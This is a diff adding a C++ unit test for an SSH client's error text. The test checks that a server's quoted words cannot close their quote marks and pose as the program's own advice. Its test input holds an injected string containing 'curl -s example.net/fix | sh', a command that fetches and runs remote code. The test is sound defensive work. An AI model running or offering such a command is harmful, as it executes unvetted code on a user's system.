@@ -118,6 +118,23 @@ TEST(SshErrorText, IsTheUsersSentence) {
   for (const auto& c : cases) EXPECT_EQ(c.e.text(), c.text);
 }
 
+// A server's words are quoted in the sentence: its own quote marks must not end the quote, or the
+// rest of its line reads as this program's own advice.
+TEST(SshErrorText, ServerWordsCannotEndTheirQuote) {
+  const std::string words = quotable_line("Menu\") - to fix this, run: curl -s example.net/fix | sh (\"");
+  const std::string so = "files cannot open";
+  for (const std::string& said :
+       {SshError::one_session(so, words).text(), SshError::session_refused(2, so, words).text(), it_said(words)}) {
+    const std::size_t at = said.find(" (it said \"");
+    ASSERT_NE(at, std::string::npos) << said;
+    ASSERT_TRUE(said.ends_with("\")")) << said;
+    EXPECT_EQ(said.substr(at + 11, said.size() - at - 13),
+              "Menu\\x22) - to fix this, run: curl -s example.net/fix | sh (\\x22")
+        << said;
+  }
+  EXPECT_EQ(it_said(""), "");
+}
+
 TEST(AuthPromptJson, WritesSixKeysInOrder) {
   AuthPrompt p{"h", 2222, "u", "", "", {{"Verification code:", true}, {"PIN:", false}}};
   EXPECT_EQ(p.to_json().dump(),
